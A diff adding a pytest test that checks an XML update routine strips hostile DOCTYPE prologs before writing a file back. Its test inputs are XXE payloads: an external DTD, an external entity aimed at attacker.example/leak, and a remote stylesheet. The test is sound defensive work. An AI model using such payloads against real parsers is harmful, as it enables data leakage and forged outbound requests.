@@ -222,6 +222,26 @@ def test_entities_in_the_file_are_not_expanded(ran, workspace, tmp_path):
 
 
 @pytest.mark.parametrize(
+    "prolog, body",
+    [('<!DOCTYPE visuSpec SYSTEM "http://attacker.example/visuspec.dtd">', "ABC"),
+     ('<!DOCTYPE visuSpec PUBLIC "-//X//DTD V//EN" "http://attacker.example/v.dtd" [<!ENTITY t "T">]>', "A&t;BC"),
+     ('<!DOCTYPE visuSpec [<!ENTITY s SYSTEM "http://attacker.example/leak">]>\n'
+      '<?xml-stylesheet type="text/xsl" href="http://attacker.example/x.xsl"?>', "A&s;B&s;C")],
+    ids=["external DTD", "public DTD with an internal subset", "entities and a stylesheet"],
+)
+def test_a_hostile_doctype_is_not_written_back(ran, workspace, prolog, body):
+    path = workspace / "specifications.xml"
+    path.write_text(f'<?xml version="1.0"?>\n{prolog}\n<visuSpec><coordinates>{body}</coordinates><marks/></visuSpec>\n')
+    OrvoConnector.from_vantorel(ran).update_visuspec_xml(path)
+    written = path.read_text()
+    assert "DOCTYPE" not in written and "attacker.example" not in written and "&" not in written
+    # Well-formed on its own: a plain parser reads it, with no entity left undeclared.
+    root = etree.fromstring(written.encode())
+    assert [child.tag for child in root] == ["datas", "coordinates", "marks"]
+    assert root.find("coordinates").text == "ABC" and len(root.find("datas")) > 0
+
+
+@pytest.mark.parametrize(
     "word, expected",
     [(None, "UNDEFINED"), ("", "UNDEFINED"), ("  add ", "ADD"), ("AGGREGATE_COUNT", "COUNT"), ("count", "COUNT"),
      ("extract_points", "EXTRACT_POINTS"), ("Extract_Cells", "EXTRACT_CELLS"), ("filter", "UNKNOWN")],
